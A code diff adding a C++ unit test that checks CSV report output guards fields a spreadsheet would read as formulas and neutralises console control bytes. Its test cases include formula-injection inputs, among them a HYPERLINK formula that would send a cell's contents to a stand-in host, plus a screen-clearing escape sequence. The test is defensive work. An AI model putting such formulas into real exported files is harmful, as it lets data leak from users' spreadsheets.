@@ -78,6 +78,36 @@ TEST_F(OutputsTest, TimesBeforeTheCalendarStartRunBackwards) {
   }
 }
 
+// A text field that a spreadsheet would read as a formula gets an
+// apostrophe before it; every other text, and the numbers, times and
+// addresses of a row, are written as they are. A name's control bytes are
+// shown as the console shows them.
+TEST_F(OutputsTest, CsvTextsThatReadAsFormulasAreGuarded) {
+  const struct {
+    const char* Text;
+    const char* Field;
+  } cases[] = {
+      {"=1+1", "'=1+1"},
+      {"+49 30 123", "'+49 30 123"},
+      {"-Point", "'-Point"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"\tTab", "'\tTab"},
+      {"\rReturn", "\"'\rReturn\""},
+      {"=HYPERLINK(\"http://x/?\"&A1;\"click\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"click\"\")\""},
+      {"a=b", "a=b"},
+      {"Net 1, Hub", "\"Net 1, Hub\""},
+      {"", ""},
+  };
+  for (const auto& c : cases) {
+    char out[256];
+    EXPECT_EQ(std::string(out, tvx::report::PutCsvText(out, c.Text)), c.Field) << c.Text;
+  }
+  EXPECT_EQ(tvx::report::CsvSystemField("\x1b[2J=x\x07"), "\xE2\x86\x90[2J=x\xE2\x80\xA2");
+  EXPECT_EQ(tvx::report::CsvSystemField("=x"), "'=x");
+  // A negative cost is a number still.
+  EXPECT_EQ(CsvRowText(Record(0, "1:1/1", 1, -105, 1)), "1970-01-01T00:00:00,1,1:1/1.0,1,-1.05,7,3,0,");
+}
+
 TEST_F(OutputsTest, TablesAddUpAndShowTheTwentyMostCostlyNodes) {
   std::vector<CostRecord> records;
   // 30 nodes of two nets, node n costing n * 10 in each of its two calls;
